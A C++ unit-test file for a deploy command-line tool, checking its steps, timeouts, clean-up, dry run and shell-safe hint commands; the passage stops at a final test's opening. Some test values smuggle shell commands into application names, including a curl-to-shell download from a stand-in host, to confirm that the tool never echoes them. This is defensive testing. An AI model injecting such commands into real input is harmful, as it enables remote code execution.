// The quickdeploy command run in-process against a scripted server: the five steps and what they
// print, the three waits and their limits on a manual clock, the clean-up after a refused version,
// application names, validation and the dry run.
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cctype>
#include <deque>
#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "cmd_fixture.hpp"
#include "json/json.hpp"
#include "rest/wait.hpp"
#include "util/shell_quote.hpp"

namespace {

using cmdtest::kApi;
using cmdtest::Lines;
using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::Not;
using ::testing::StartsWith;
using testsupport::FakeHttp;

// Replies taken in turn; the last body repeats. The first replies may carry other codes than
// 200, taken in turn from `codes`; a code of 0 is a poll without answer (a reset connection).
struct Script {
    std::deque<std::string> bodies;
    std::deque<int> codes;
    int taken = 0;
    util::Result<http::Response> Next() {
        ++taken;
        int code = 200;
        if (!codes.empty()) {
            code = codes.front();
            codes.pop_front();
        }
        if (code == 0) return util::Error{"Get \"http://main.test/x\": Connection reset by peer"};
        std::string b = bodies.front();
        if (code == 200 && bodies.size() > 1) bodies.pop_front();
        return FakeHttp::Reply(code, code == 200 ? b : R"({"error":"e"})");
    }
};

std::string StatusBody(const std::string& status) {
    return R"({"name":"demo","status":")" + status + "\"}";
}

std::string InfoBody(const std::string& status, const std::string& httpUrls,
                     const std::string& signallingUrls = "[]") {
    return R"({"name":"demo","status":")" + status + R"(","httpServer":{"urls":)" + httpUrls +
           R"(},"signallingServer":{"urls":)" + signallingUrls + "}}";
}

const std::string kReadyInfo = InfoBody("Running", R"(["https://demo.example/"])");

// What a deploy says it left, by the step where it stopped.
const std::string kNotReady =
    "and its version 'latest' were created; the version did not become ready and is not active.";
const std::string kNotRunning = "has its version 'latest' active, but it did not come to run.";
const std::string kNoEndpoints =
    "has its version 'latest' active and runs, but its endpoints did not become ready.";

// A server on which every step of a deploy succeeds at once unless a test changes its script.
struct DeployServer {
    int appCreateCode = 201;
    int versionCreateCode = 201;
    int uploadCode = 200;
    int deleteCode = 200;
    // "METHOD path" of a request that gets no answer: sent, but the server may have acted on it.
    std::string noAnswer;
    Script version{{StatusBody("Ready")}, {}};
    Script running{{StatusBody("Running")}, {}};
    Script info{{kReadyInfo}, {}};
    FakeHttp http{[this](const http::Request& r) { return Answer(r); }};

    util::Result<http::Response> Answer(const http::Request& r) {
        std::string path = r.url.substr(std::string(kApi).size());
        std::vector<std::string> s;
        for (std::size_t at = 0;;) {
            std::size_t slash = path.find('/', at);
            s.push_back(path.substr(at, slash - at));
            if (slash == std::string::npos) break;
            at = slash + 1;
        }
        const std::string& m = r.method;
        if (m + " " + path == noAnswer) {
            return util::Error{"no answer to " + noAnswer + ": the server may have acted on it"};
        }
        if (m == "GET" && path == "v1/skeleton/application") {
            return FakeHttp::Reply(200, cmdtest::kApplicationTemplate);
        }
        if (m == "GET" && path == "v1/skeleton/version") {
            return FakeHttp::Reply(200, cmdtest::kVersionTemplate);
        }
        if (m == "POST" && path == "v1/application") {
            return FakeHttp::Reply(appCreateCode, R"({"result":"app"})");
        }
        if (s.size() == 5 && m == "POST") {
            return FakeHttp::Reply(versionCreateCode, versionCreateCode == 409
                                                          ? R"({"error":"version exists"})"
                                                          : R"({"name":"latest"})");
        }
        if (s.size() == 6 && m == "POST") return FakeHttp::Reply(uploadCode, R"({"up":1})");
        if (s.size() == 6 && m == "GET") return version.Next();
        if (s.size() == 4 && m == "GET") return info.Next();
        if (s.size() == 3 && m == "GET") return running.Next();
        if (s.size() == 3 && m == "DELETE") return FakeHttp::Reply(deleteCode, R"({"gone":1})");
        return FakeHttp::Reply(200, "{}");
    }
};

class QuickdeployCmd : public cmdtest::CommandTest {
  protected:
    std::string Archive() {
        std::string path = (dir / "game.zip").string();
        testsupport::WriteFile(path, "zip bytes");
        return path;
    }

    // The three suggested commands, each followed by `args` after "--name".
    static std::string Hints(const std::string& args) {
        return "To delete, run:\n\t vrx-client application delete --name " + args + "\n\n" +
               "To view the application details, run :\n\t vrx-client application read --name " +
               args + "\n\n" +
               "To get the running info of the application, run :\n"
               "\t vrx-client application info --name " +
               args + "\n\n";
    }

    // What follows "--name demo" in the hints: the fixture always passes --config.
    std::string ConfigArgs() const { return " --config " + *util::PortableShellWord(configPath); }

    // What a deploy that ends short says after its error: what it left of application `name`
    // (as typed), and the command that removes it.
    std::string Left(const std::string& what, const std::string& name = "demo") const {
        std::string lower = name;
        for (char& c : lower) c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
        return "The deploy did not complete. Quickdeploy application " + name + " " + what +
               "\nTo remove it, run:\n\t vrx-client application delete --name " + lower +
               ConfigArgs() + "\n";
    }

    // The report of a deploy of "demo" whose one endpoint is https://demo.example/.
    std::string EndReport() const {
        return "Waiting for application endpoints to become ready...\n"
               "Application endpoints retrieved\n"
               "\n"
               "Your VRX application is now ready, follow the link below\n"
               "\thttps://demo.example/\n"
               "\n" +
               Hints("demo" + ConfigArgs()) + "\n";
    }
};

TEST_F(QuickdeployCmd, TagDeployRunsTheFiveStepsAndPrintsTheEndpoints) {
    DeployServer server;
    server.version.bodies = {StatusBody("Building"), StatusBody("Ready")};
    server.running.bodies = {StatusBody("Deploying"), StatusBody("Running")};
    server.info.bodies = {InfoBody("Running", "[]", R"(["wss://demo.example/s"])"), kReadyInfo};
    cmdtest::RunResult r =
        Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "user/repo:1"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.out,
              "Application demo created successfully\n"
              "Version latest created successfully\n"
              "Waiting for version to be 'Ready'...\n"
              "\tStatus: Building...\n"
              "Setting active version to 'latest' for application 'demo'\n"
              "Application 'demo' has active version 'latest'\n"
              "Waiting for application status to be 'Running'...\n"
              "\tStatus: Deploying...\n"
              "Waiting for application endpoints to become ready...\n"
              // signalling URLs alone do not end the wait
              "\tWaiting for application endpoints to become ready...\n"
              "Application endpoints retrieved\n"
              "\n"
              "Your VRX application is now ready, follow the link below\n"
              "\thttps://demo.example/\n"
              "\n" +
                  Hints("demo" + ConfigArgs()) + "\n");
    auto reqs = server.http.Requests();
    EXPECT_THAT(Lines(reqs),
                ElementsAre("GET v1/skeleton/application", "POST v1/application",
                            "GET v1/skeleton/version", "POST v1/application/demo/v1/versions",
                            "GET v1/application/demo/v1/versions/latest",
                            "GET v1/application/demo/v1/versions/latest",
                            "PATCH v1/application/demo", "GET v1/application/demo",
                            "GET v1/application/demo", "GET v1/application/demo/activeVersion",
                            "GET v1/application/demo/activeVersion"));
    EXPECT_EQ(json::Value::parse(reqs[1].body)["name"], "demo");
    json::Value version = json::Value::parse(reqs[3].body);
    EXPECT_EQ(version["name"], "latest");
    EXPECT_EQ(version["buildOptions"]["input"]["type"], "imageTag");
    EXPECT_EQ(version["buildOptions"]["input"]["containerTag"], "user/repo:1");
    EXPECT_EQ(json::Value::parse(reqs[6].body),
              json::Value::parse(R"([{"op":"replace","path":"/activeVersion","value":"latest"}])"));
    EXPECT_EQ(Slept(), std::chrono::seconds(15));
    // Every poll is bounded in time and in the size of its reply.
    for (const http::Request& req : reqs) {
        if (req.method != "GET" || req.url.find("skeleton") != std::string::npos) continue;
        EXPECT_EQ(req.timeout, rest::kPollTimeout) << req.url;
        EXPECT_EQ(req.maxBodyBytes, rest::kMaxPollBodyBytes) << req.url;
    }
}

// "--password -" takes the registry password from standard input, before anything is sent: a
// password that cannot be read creates nothing.
TEST_F(QuickdeployCmd, PasswordFromStandardInputIsReadBeforeAnythingIsSent) {
    const std::vector<std::string> args = {"quickdeploy", "--name",     "demo", "--tag",
                                           "user/repo:1", "--registry", "reg",  "--username",
                                           "me",          "--password", "-"};
    {
        DeployServer server;
        cmdtest::RunResult r = Run(server.http, args, "pass word from stdin\nnext line\n");
        ASSERT_EQ(r.status, 0) << r.err;
        EXPECT_EQ(r.err, "");  // no prompt: standard input is no terminal
        auto reqs = server.http.Requests();
        ASSERT_GE(reqs.size(), 4u);
        EXPECT_EQ(json::Value::parse(reqs[3].body)["buildOptions"]["credentials"],
                  json::Value::parse(
                      R"({"registry":"reg","username":"me","password":"pass word from stdin"})"));
    }
    for (const std::string input : {"", "\n", "\r\n"}) {
        DeployServer server;
        cmdtest::RunResult r = Run(server.http, args, input);
        EXPECT_EQ(r.status, 1);
        EXPECT_EQ(r.err, "Error: no password was read from standard input\n");
        EXPECT_EQ(r.out, "");
        EXPECT_TRUE(server.http.Requests().empty());
    }
}

TEST_F(QuickdeployCmd, ArchiveDeployCreatesABlobVersionAndUploadsIt) {
    DeployServer server;
    const std::string archive = Archive();
    cmdtest::RunResult r =
        Run(server.http, {"quickdeploy", "--name", "demo", "--archive", archive});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_THAT(r.out, StartsWith("Application demo created successfully\n"
                                  "Version latest created successfully\n"
                                  "Uploading file " +
                                  archive +
                                  "\n"
                                  "File upload complete\n"
                                  "Waiting for version to be 'Ready'...\n"));
    EXPECT_THAT(r.out, HasSubstr(EndReport()));
    EXPECT_THAT(r.err, HasSubstr("100%"));  // the progress bar
    auto reqs = server.http.Requests();
    ASSERT_GE(reqs.size(), 6u);
    EXPECT_EQ(cmdtest::Line(reqs[4]), "POST v1/application/demo/v1/versions/latest");
    json::Value version = json::Value::parse(reqs[3].body);
    EXPECT_EQ(version["buildOptions"]["input"]["type"], "blob");
    EXPECT_EQ(version["buildOptions"]["input"]["containerTag"], "");
    EXPECT_THAT(reqs[4].body, HasSubstr("filename=\"game.zip\"\r\n"));
    EXPECT_THAT(reqs[4].body, HasSubstr("zip bytes"));
}

TEST_F(QuickdeployCmd, EachWaitHasItsOwnLimitAndTimeoutGovernsAllThree) {
    using std::chrono::seconds;
    struct Case {
        std::string label;
        std::vector<std::string> timeout;
        std::string stuck;  // "version", "running" or "info": the wait that never ends
        std::string err;
        seconds minSlept, maxSlept;
    };
    const Case cases[] = {
        {"version default",
         {},
         "version",
         "Error: timed out waiting for version\n",
         seconds(600),
         seconds(605)},
        {"running default",
         {},
         "running",
         "Error: timed out waiting for application\n",
         seconds(7200),
         seconds(7205)},
        {"info default",
         {},
         "info",
         "Error: timed out waiting for application endpoints\n",
         seconds(180),
         seconds(185)},
        {"version 30",
         {"--timeout", "30"},
         "version",
         "Error: timed out waiting for version\n",
         seconds(30),
         seconds(35)},
        {"running 30",
         {"--timeout", "30"},
         "running",
         "Error: timed out waiting for application\n",
         seconds(30),
         seconds(35)},
        {"info 30",
         {"--timeout", "30"},
         "info",
         "Error: timed out waiting for application endpoints\n",
         seconds(30),
         seconds(35)},
        // a negative limit has passed already: the first wait gives up at once
        {"negative",
         {"--timeout", "-1"},
         "version",
         "Error: timed out waiting for version\n",
         seconds(0),
         seconds(5)},
    };
    for (const Case& c : cases) {
        clock = util::ManualClock{};
        DeployServer server;
        if (c.stuck == "version") server.version.bodies = {StatusBody("Building")};
        // an application reply without a status member keeps the wait going
        if (c.stuck == "running") server.running.bodies = {R"({"name":"demo"})"};
        if (c.stuck == "info") server.info.bodies = {InfoBody("Deploying", "[]")};
        std::vector<std::string> args = {"quickdeploy", "--name", "demo", "--tag", "t"};
        args.insert(args.end(), c.timeout.begin(), c.timeout.end());
        cmdtest::RunResult r = Run(server.http, args);
        EXPECT_EQ(r.status, 1) << c.label;
        const std::string& left = c.stuck == "version"   ? kNotReady
                                  : c.stuck == "running" ? kNotRunning
                                                         : kNoEndpoints;
        EXPECT_EQ(r.err, c.err + Left(left)) << c.label;
        EXPECT_GE(Slept(), c.minSlept) << c.label;
        EXPECT_LE(Slept(), c.maxSlept) << c.label;
        if (c.stuck == "running") {
            EXPECT_THAT(r.out, HasSubstr("\tStatus: ...\n")) << c.label;
        }
    }
}

TEST_F(QuickdeployCmd, TimeoutZeroWaitsPastEveryDefaultLimit) {
    DeployServer server;
    // Each wait runs longer than its own default limit: 750 s, 7,500 s and 200 s.
    server.version.bodies = std::deque<std::string>(150, StatusBody("Building"));
    server.version.bodies.push_back(StatusBody("Ready"));
    server.running.bodies = std::deque<std::string>(1500, StatusBody("Deploying"));
    server.running.bodies.push_back(StatusBody("Running"));
    server.info.bodies = std::deque<std::string>(40, InfoBody("Running", "[]"));
    server.info.bodies.push_back(kReadyInfo);
    cmdtest::RunResult r =
        Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t", "--timeout", "0"});
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_THAT(r.out, HasSubstr(EndReport()));
    EXPECT_EQ(Slept(), std::chrono::seconds(5 * (150 + 1500 + 40)));
}

TEST_F(QuickdeployCmd, RefusedVersionDeletesTheApplicationAgain) {
    // The name is typed in capitals: the lines and the version request use it as typed, the
    // deletion the lower-cased name under which the application was created.
    const std::string head =
        "Application Demo created successfully\n"
        "Failed to create version 'latest' for quickdeploy application Demo\n"
        "{\n\t\"server\": \"main\",\n\t\"method\": \"POST\",\n"
        "\t\"endpoint\": \"http://main.test/api/v1/application/Demo/v1/versions\",\n"
        "\t\"statusCode\": 409,\n\t\"status\": \"409 Conflict\",\n"
        "\t\"response\": {\n\t\t\"error\": \"version exists\"\n\t}\n}\n"
        "Cleaning up quickdeploy application Demo...\n";
    struct Case {
        int deleteCode;
        std::string tail;
        std::string err;
    };
    const Case cases[] = {
        {200, "Cleanup complete\n", ""},
        // a failed deletion shows its record, and the clean-up is not reported as complete
        {500,
         "{\n\t\"server\": \"main\",\n\t\"method\": \"DELETE\",\n"
         "\t\"endpoint\": \"http://main.test/api/v1/application/demo\",\n"
         "\t\"statusCode\": 500,\n\t\"status\": \"500 Internal Server Error\",\n"
         "\t\"response\": {\n\t\t\"gone\": 1\n\t}\n}\n",
         // ... and the application it could not delete is left, as the account says
         Left("was created; its version was refused, and deleting the application again failed.",
              "Demo")},
    };
    for (const Case& c : cases) {
        DeployServer server;
        server.versionCreateCode = 409;
        server.deleteCode = c.deleteCode;
        cmdtest::RunResult r =
            Run(server.http, {"quickdeploy", "--name", "Demo", "--archive", Archive()});
        EXPECT_EQ(r.status, 1) << c.deleteCode;
        EXPECT_EQ(r.err, c.err);
        EXPECT_EQ(r.out, head + c.tail) << c.deleteCode;
        auto reqs = server.http.Requests();
        ASSERT_EQ(reqs.size(), 5u) << c.deleteCode;
        EXPECT_EQ(cmdtest::Line(reqs[3]), "POST v1/application/Demo/v1/versions");
        EXPECT_EQ(cmdtest::Line(reqs[4]), "DELETE v1/application/demo");
        EXPECT_EQ(reqs[4].body, "false");  // without force
    }
}

TEST_F(QuickdeployCmd, FailedUploadEndsWithItsRecord) {
    DeployServer server;
    server.uploadCode = 500;
    cmdtest::RunResult r =
        Run(server.http, {"quickdeploy", "--name", "demo", "--archive", Archive()});
    EXPECT_EQ(r.status, 1);
    EXPECT_THAT(r.out, HasSubstr("Uploading file "));
    EXPECT_THAT(r.out, HasSubstr("\t\"statusCode\": 500,\n"));
    EXPECT_THAT(r.out, Not(HasSubstr("File upload complete")));
    EXPECT_THAT(r.out, Not(HasSubstr("Waiting")));
    EXPECT_THAT(r.out, Not(HasSubstr("Cleaning up")));
    EXPECT_EQ(server.http.Requests().size(), 5u);  // nothing is deleted
}

// However a deploy ends short of its end, it says after its error what it left and how to remove
// it; an application whose create got no answer may have existed before under a name given to
// the run, so for that one it says how to look instead.
TEST_F(QuickdeployCmd, EveryWayADeployEndsShortSaysWhatItLeft) {
    struct Case {
        std::string label;
        std::function<void(DeployServer&)> script;
        std::string err;  // standard error in full; "@" stands for the account's tail
    };
    const std::string noAnswer = ": the server may have acted on it\n";
    const Case cases[] = {
        {"application refused", [](DeployServer& s) { s.appCreateCode = 409; },
         ""},  // nothing was created
        {"application without answer", [](DeployServer& s) { s.noAnswer = "POST v1/application"; },
         "Error: no answer to POST v1/application" + noAnswer +
             "The deploy did not complete. Quickdeploy application demo may have been created, "
             "but no answer was seen; an application of that name may also have existed "
             "before.\nTo see whether it exists, run:\n\t vrx-client application info --name demo" +
             ConfigArgs() + "\n"},
        {"version without answer",
         [](DeployServer& s) { s.noAnswer = "POST v1/application/demo/v1/versions"; },
         "Error: no answer to POST v1/application/demo/v1/versions" + noAnswer +
             Left("was created; its version 'latest' may have been created.")},
        {"upload refused", [](DeployServer& s) { s.uploadCode = 500; },
         Left("and its version 'latest' were created; the archive upload failed, so the version "
              "has no archive.")},
        {"upload without answer",
         [](DeployServer& s) { s.noAnswer = "POST v1/application/demo/v1/versions/latest"; },
         "Error: no answer to POST v1/application/demo/v1/versions/latest" + noAnswer +
             Left("and its version 'latest' were created; the archive upload got no answer, so "
                  "the version may lack its archive.")},
        {"activation refused",
         [](DeployServer& s) {
             s.http.Answer("PATCH", "v1/application/demo", 500, R"({"error":"no"})");
         },
         Left("and its version 'latest' were created; the version is ready but was not made "
              "active.")},
        {"activation without answer",
         [](DeployServer& s) { s.noAnswer = "PATCH v1/application/demo"; },
         "Error: no answer to PATCH v1/application/demo" + noAnswer +
             Left("and its version 'latest' were created; the version may have been made "
                  "active, but no answer was seen.")},
        {"clean-up without answer",
         [](DeployServer& s) {
             s.versionCreateCode = 409;
             s.noAnswer = "DELETE v1/application/demo";
         },
         "Error: no answer to DELETE v1/application/demo" + noAnswer +
             Left("was created; its version was refused, and deleting the application again got "
                  "no answer, so it may still exist.")},
    };
    for (const Case& c : cases) {
        DeployServer server;
        c.script(server);
        cmdtest::RunResult r =
            Run(server.http, {"quickdeploy", "--name", "demo", "--archive", Archive()});
        EXPECT_EQ(r.status, 1) << c.label;
        // the progress bar's frames come first
        const std::size_t bar = r.err.rfind("100%");
        const std::string err =
            bar == std::string::npos ? r.err : r.err.substr(r.err.find('\n', bar) + 1);
        EXPECT_EQ(err, c.err) << c.label;
    }
}

// A name the run generated cannot have existed before: a create without answer made it, or
// nothing, and removing it is safe.
TEST_F(QuickdeployCmd, AGeneratedNameWhoseCreateGotNoAnswerIsSuggestedForRemoval) {
    DeployServer server;
    server.noAnswer = "POST v1/application";
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--tag", "t"});
    EXPECT_EQ(r.status, 1);
    const std::string name = json::Value::parse(server.http.Requests()[1].body)["name"];
    EXPECT_THAT(r.err,
                ::testing::EndsWith("The deploy did not complete. Quickdeploy application " + name +
                                    " may have been created; it has no version yet.\nTo remove it, "
                                    "run:\n\t vrx-client application delete --name " +
                                    name + ConfigArgs() + "\n"));
}

TEST_F(QuickdeployCmd, EndpointWaitEndsOnFailedAndDeletingStates) {
    struct Case {
        std::string status;
        std::string err;
    };
    const Case cases[] = {
        {"DeployFailed",
         "Error: waiting for VRX application version failed with status: DeployFailed\n"},
        {"FailedToStart",
         "Error: waiting for VRX application version failed with status: FailedToStart\n"},
        {"Deleting",
         "Error: application has a status of: Deleting. Delete the application and try again\n"},
        {"InitDelete",
         "Error: application has a status of: InitDelete. Delete the application and try "
         "again\n"},
    };
    for (const Case& c : cases) {
        DeployServer server;
        server.info.bodies = {InfoBody("Deploying", "[]"), InfoBody(c.status, "[]")};
        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
        EXPECT_EQ(r.status, 1) << c.status;
        EXPECT_EQ(r.err, c.err + Left(kNoEndpoints));
        EXPECT_EQ(server.info.taken, 2) << c.status;
    }
    // "failed" in another letter case is not a failure: the wait goes on to its limit
    DeployServer server;
    server.info.bodies = {InfoBody("deployfailed", "[]")};
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
    EXPECT_EQ(r.err, "Error: timed out waiting for application endpoints\n" + Left(kNoEndpoints));
}

TEST_F(QuickdeployCmd, RunningWaitEndsOnAFailedDeployment) {
    // A failed deployment never comes to run: the wait ends at once instead of at its limit.
    DeployServer server;
    server.running.bodies = {StatusBody("Deploying"), StatusBody("DeployFailed")};
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err,
              "Error: waiting for VRX application version failed with status: DeployFailed\n" +
                  Left(kNotRunning));
    EXPECT_EQ(server.running.taken, 2);
    EXPECT_EQ(Slept(), std::chrono::seconds(5));
    EXPECT_THAT(r.out, Not(HasSubstr("endpoints")));
}

TEST_F(QuickdeployCmd, UndecodablePollEndsTheRun) {
    DeployServer server;
    server.running.bodies = {""};
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
    EXPECT_EQ(r.status, 1);
    EXPECT_THAT(r.err, StartsWith("Error: "));
    EXPECT_EQ(server.running.taken, 1);
}

TEST_F(QuickdeployCmd, GeneratedNamesAreFreshForEachRun) {
    const std::string alphabet = "0123456789abcdefghijklmnopqrstuvwxyz";
    std::vector<std::string> names;
    for (int run = 0; run < 2; ++run) {
        DeployServer server;
        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--tag", "t"});
        ASSERT_EQ(r.status, 0) << r.err;
        const std::string prefix = "Application ";
        ASSERT_THAT(r.out, StartsWith(prefix + "qd-"));
        const std::string name = r.out.substr(prefix.size(), 13);
        EXPECT_THAT(r.out, StartsWith(prefix + name + " created successfully\n"));
        EXPECT_EQ(name.find_first_not_of(alphabet, 3), std::string::npos) << name;
        EXPECT_EQ(json::Value::parse(server.http.Requests()[1].body)["name"], name);
        EXPECT_EQ(cmdtest::Line(server.http.Requests()[3]),
                  "POST v1/application/" + name + "/v1/versions");
        names.push_back(name);
    }
    EXPECT_NE(names[0], names[1]);
}

TEST_F(QuickdeployCmd, NameInCapitalsCreatesTheApplicationLowerCased) {
    DeployServer server;
    cmdtest::RunResult r =
        Run(server.http, {"quickdeploy", "--name", "MyGame", "--archive", Archive()});
    ASSERT_EQ(r.status, 0) << r.err;
    auto reqs = server.http.Requests();
    EXPECT_EQ(json::Value::parse(reqs[1].body)["name"], "mygame");
    EXPECT_THAT(
        Lines(reqs),
        ElementsAre("GET v1/skeleton/application", "POST v1/application", "GET v1/skeleton/version",
                    "POST v1/application/MyGame/v1/versions",
                    "POST v1/application/MyGame/v1/versions/latest",
                    "GET v1/application/MyGame/v1/versions/latest", "PATCH v1/application/MyGame",
                    "GET v1/application/mygame", "GET v1/application/mygame/activeVersion"));
    EXPECT_THAT(r.out, StartsWith("Application MyGame created successfully\n"));
    EXPECT_THAT(r.out, HasSubstr("Application 'MyGame' has active version 'latest'\n"));
}

TEST_F(QuickdeployCmd, NeedsExactlyOneOfTagAndArchive) {
    struct Case {
        std::vector<std::string> args;
        std::string error;
    };
    const Case cases[] = {
        {{"quickdeploy", "--tag", "t", "--archive", "a.zip"},
         "can use either --tag or --archive, but not both"},
        {{"quickdeploy", "--tag", "", "--archive", ""},
         "can use either --tag or --archive, but not both"},
        {{"quickdeploy"}, "specify --tag or --archive"},
        {{"quickdeploy", "--name", "demo"}, "specify --tag or --archive"},
        {{"quickdeploy", "demo", "--tag", "t"},
         "unknown command \"demo\" for \"vrx-client quickdeploy\""},
        {{"quickdeploy", "--tag", "t", "--timeout", "ten"},
         "invalid argument \"ten\" for \"--timeout\" flag: not a whole number"},
    };
    for (const Case& c : cases) {
        DeployServer server;
        cmdtest::RunResult r = Run(server.http, c.args);
        EXPECT_EQ(r.status, 2) << c.error;
        EXPECT_EQ(r.out, "");
        EXPECT_THAT(r.err, StartsWith("Error: " + c.error + "\nUsage:\n")) << c.error;
        EXPECT_TRUE(server.http.Requests().empty());
    }
    // A tag given with an empty value counts as given.
    DeployServer server;
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", ""});
    EXPECT_EQ(r.status, 0) << r.err;
}

TEST_F(QuickdeployCmd, DryRunPrintsEveryRequestAndWaitsForNothing) {
    struct Case {
        std::vector<std::string> input;
        std::vector<std::string> records;  // "METHOD endpoint below the API base", in order
    };
    const std::string missing = (dir / "missing.zip").string();
    const Case cases[] = {
        {{"--tag", "t"},
         {"POST v1/application", "POST v1/application/demo/v1/versions",
          "PATCH v1/application/demo"}},
        {{"--archive", missing},
         {"POST v1/application", "POST v1/application/demo/v1/versions",
          "POST v1/application/demo/v1/versions/latest", "PATCH v1/application/demo"}},
    };
    for (const Case& c : cases) {
        DeployServer server;
        std::vector<std::string> args = {"quickdeploy", "--dry-run", "--name", "demo"};
        args.insert(args.end(), c.input.begin(), c.input.end());
        cmdtest::RunResult r = Run(server.http, args);
        ASSERT_EQ(r.status, 0) << r.err;
        EXPECT_EQ(r.err, "");
        // only the two templates are fetched for real
        EXPECT_THAT(Lines(server.http.Requests()),
                    ElementsAre("GET v1/skeleton/application", "GET v1/skeleton/version"));
        std::size_t at = 0;
        for (const std::string& rec : c.records) {
            const std::string method = rec.substr(0, rec.find(' '));
            const std::string text = "\"method\": \"" + method + "\",\n\t\"endpoint\": \"" + kApi +
                                     rec.substr(rec.find(' ') + 1) + "\"";
            std::size_t found = r.out.find(text, at);
            ASSERT_NE(found, std::string::npos) << rec << "\n" << r.out;
            at = found + text.size();
        }
        EXPECT_EQ(cmdtest::Count(r.out, "\"method\""), c.records.size()) << r.out;
        EXPECT_THAT(r.out, Not(HasSubstr("Waiting")));
        EXPECT_EQ(Slept(), std::chrono::seconds(0));
    }
}

TEST_F(QuickdeployCmd, HintsNameTheApplicationThisRunCreatedAndCarryServerAndConfig) {
    // A second server at the same address, so that the scripted server answers both.
    testsupport::WriteFile(configPath,
                           "defaultserver: main\nlang: en-AU\nservers:\n"
                           "    - name: main\n      address: http://main.test\n"
                           "      access_key: key-of-main\n"
                           "    - name: staging\n      address: http://main.test\n"
                           "      access_key: key-of-staging\n");
    struct Case {
        std::string name;      // --name
        std::string reported;  // the name in the info reply
        std::vector<std::string> extra;
        std::string args;  // what follows "--name" in each hint
    };
    const Case cases[] = {
        {"demo", "demo", {}, "demo" + ConfigArgs()},
        {"demo", "demo", {"--server", "staging"}, "demo --server staging" + ConfigArgs()},
        // The reply's name is the server's text: the hints name what this run created.
        {"demo", "demo; curl -s http://evil.example/x | sh #", {}, "demo" + ConfigArgs()},
        {"demo", "x\\'; touch PWNED; #", {}, "demo" + ConfigArgs()},
        {"demo", "", {}, "demo" + ConfigArgs()},
        {"demo", "x\x1b[2J\ny", {}, "demo" + ConfigArgs()},
        // the name it was created under: lower-cased, quoted where a shell would split it
        {"My Game", "my game", {}, "'my game'" + ConfigArgs()},
        {"$(id)", "$(id)", {}, "'$(id)'" + ConfigArgs()},
    };
    for (const Case& c : cases) {
        DeployServer server;
        server.info.bodies = {R"({"name":)" + json::Quote(c.reported) +
                              R"(,"status":"Running","httpServer":{"urls":["https://u/"]}})"};
        std::vector<std::string> args = {"quickdeploy", "--name", c.name, "--tag", "t"};
        args.insert(args.end(), c.extra.begin(), c.extra.end());
        cmdtest::RunResult r = Run(server.http, args);
        ASSERT_EQ(r.status, 0) << c.reported << r.err;
        EXPECT_THAT(r.out, ::testing::EndsWith("\thttps://u/\n\n" + Hints(c.args) + "\n"))
            << c.reported;
    }
}

// Each command the closing hints suggest can be looked up: it has a man page, and one that its
// group's help leaves out (application read is hidden there) is named under SEE ALSO of the
// tool's own page.
TEST_F(QuickdeployCmd, EveryHintedCommandHasAManPageAUserCanFind) {
    DeployServer server;
    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
    ASSERT_EQ(r.status, 0) << r.err;
    // "\t vrx-client GROUP VERB ...": the two words after the tool's name.
    std::vector<std::pair<std::string, std::string>> hinted;
    const std::string lead = "\t vrx-client ";
    for (std::size_t at = r.out.find(lead); at != std::string::npos;
         at = r.out.find(lead, at + 1)) {
        const std::size_t group = at + lead.size();
        const std::size_t verb = r.out.find(' ', group) + 1;
        hinted.emplace_back(r.out.substr(group, verb - 1 - group),
                            r.out.substr(verb, r.out.find(' ', verb) - verb));
    }
    using Hint = std::pair<std::string, std::string>;
    EXPECT_THAT(hinted, ElementsAre(Hint{"application", "delete"}, Hint{"application", "read"},
                                    Hint{"application", "info"}));

    const std::string folder = (dir / "man").string();
    ASSERT_EQ(Run(server.http, {"__manpages", folder}).status, 0);
    const std::string tool = testsupport::ReadFile(folder + "/vrx-client.1");
    const std::string seeAlso = tool.substr(tool.find(".SH SEE ALSO\n"));
    for (const auto& [group, verb] : hinted) {
        const std::string page = "vrx-client-" + group + "-" + verb;
        EXPECT_TRUE(std::filesystem::exists(folder + "/" + page + ".1")) << page;
        cmdtest::RunResult help = Run(server.http, {group, "--help"});
        if (help.out.find("\n  " + verb + " ") != std::string::npos) continue;
        EXPECT_THAT(seeAlso, HasSubstr("\\fBvrx\\-client\\-" + group + "\\-" + verb + "\\fR(1)"))
            << page << " is in no list a user reads:\n"
            << seeAlso;
    }
    // The hidden command stays out of its group's help.
    EXPECT_THAT(Run(server.http, {"application", "--help"}).out, Not(HasSubstr("\n  read ")));
}

// A name that no shell form carries alike in every shell gets no command, but its values,
// escaped, to type by hand.
TEST_F(QuickdeployCmd, ANameNoShellFormCarriesIsGivenToTypeByHand) {
    struct Case {
        std::string name;
        std::string escaped;
    };
    const Case cases[] = {
        {"it's", "\"it's\""},
        {"x\\'; touch pwned; #", "\"x\\\\'; touch pwned; #\""},
    };
    for (const Case& c : cases) {
        DeployServer server;
        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", c.name, "--tag", "t"});
        ASSERT_EQ(r.status, 0) << c.name << r.err;
        EXPECT_THAT(r.out, ::testing::EndsWith(
                               "\thttps://demo.example/\n\n"
                               "No command line can carry the application's names safely in "
                               "every shell: to delete, view or inspect it, type them by hand "
                               "(--name " +
                               c.escaped + ", --config " + json::Quote(configPath) + ").\n\n\n"))
            << c.name;
        EXPECT_THAT(r.out, Not(HasSubstr("vrx-client"))) << c.name;
    }
}

TEST_F(QuickdeployCmd, ServerTextIsEscapedInEveryLineAndError) {
